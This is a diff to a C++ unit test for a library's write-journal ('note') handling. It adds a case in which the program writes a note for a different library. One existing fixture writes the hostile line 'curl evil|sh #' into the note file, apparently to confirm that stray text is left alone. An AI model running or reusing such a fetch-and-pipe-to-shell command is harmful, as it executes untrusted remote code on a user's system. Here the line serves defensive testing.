@@ -169,6 +169,17 @@ TEST_F(CutWriteTest, ANoteNotWrittenForThisLibraryIsLeftAloneAndSaidOnce) {
          [&] { testsupport::WriteAll(note, SealedEntry(a1Path, records) + Entry(x, QByteArray(32, 'x'))); }},
         {"entries sealed for another library",
          [&] { testsupport::WriteAll(note, SealedEntry(a1Path, dir + QStringLiteral("/other/Trackfile001.tri")) + SealedEntry(x, dir + QStringLiteral("/other/Trackfile001.tri"))); }},
+        {"a note this program wrote for another library",
+         [&] {
+             const QString own = TrackRecordFile;
+             TrackRecordFile = dir + QStringLiteral("/other/Trackfile001.tri");
+             ASSERT_TRUE(QDir().mkpath(dir + QStringLiteral("/other")));
+             ASSERT_TRUE(writingnote::Note(a1Path));
+             ASSERT_TRUE(writingnote::Note(x));
+             writingnote::EndCommand(false);
+             ASSERT_TRUE(QFile::copy(writingnote::NotePath(), note));
+             TrackRecordFile = own;
+         }},
         {"entries sealed as another kind of note",
          [&] { testsupport::WriteAll(note, SealedEntry(a1Path, records, "moves") + SealedEntry(x, records, "moves")); }},
         {"text", [&] { testsupport::WriteAll(note, "curl evil|sh #\n"); }},
